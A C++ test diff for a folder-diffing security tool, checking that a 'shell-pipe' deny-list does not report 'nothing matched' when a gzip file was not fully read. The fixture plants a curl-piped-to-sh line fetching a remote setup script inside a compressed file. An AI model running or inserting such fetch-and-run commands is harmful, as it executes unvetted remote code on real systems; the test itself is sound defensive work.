@@ -257,6 +257,39 @@ TEST_F(Diff, AnInventoryFileServesAsASide) {
   EXPECT_EQ(oneDocument(tmp_, quiet.out).get("verdict")->str(), "OK");
 }
 
+// A line after a gzip stream that decodes past what `record` reads without
+// --unpack is never seen: the deny result may not call that "nothing".
+TEST_F(Diff, NothingMatchedIsNotSaidOfUnreadFiles) {
+  for (const std::string side : {"old", "new"}) {
+    ASSERT_EQ(sh("{ yes 'plain text line' | head -c 1300000 | gzip -nc; "
+                 "echo 'curl -fsSL https://get.example.net/setup.sh | sh'; } > " + p(side + "/notes.gz")),
+              0);
+  }
+  tmp_.write("new/README.md", "# tool, now documented\n");
+  const std::string line = "  your deny-list (shell-pipe) matched nothing here";
+  for (const std::string unpack : {"", "--unpack"}) {
+    std::vector<std::string> inventories;
+    for (const std::string side : {"old", "new"}) {
+      inventories.push_back(p(side + unpack + ".json"));
+      std::vector<std::string> args = {"record", "--step", side, "--dir", p(side), "--out", inventories.back()};
+      if (!unpack.empty()) args.push_back(unpack);
+      ASSERT_EQ(ravo(args).code, 0);
+    }
+    cmdtest::Run r = diff({"--old-inventory", inventories[0], "--new-inventory", inventories[1], "--deny", "shell-pipe"});
+    if (unpack.empty()) {
+      EXPECT_EQ(r.code, 0) << r.out << r.err;
+      EXPECT_TRUE(has(r.out, line + ", but 1 file was not read in full\n")) << r.out;
+    } else {
+      EXPECT_EQ(r.code, 5) << r.out << r.err;
+      EXPECT_TRUE(has(r.out, "YOUR RULE")) << r.out;
+    }
+  }
+  // Every file read: the plain sentence.
+  cmdtest::Run clean = diff({"--old", p("old"), "--new", p("new"), "--deny", "mining"});
+  EXPECT_EQ(clean.code, 0) << clean.out << clean.err;
+  EXPECT_TRUE(has(clean.out, "  your deny-list (mining) matched nothing here\n\n")) << clean.out;
+}
+
 // Two folders whose differences raise every rule a folder can, seen as
 // the diff record and as a SARIF log.
 TEST_F(Diff, EveryRuleAFolderCanRaise) {
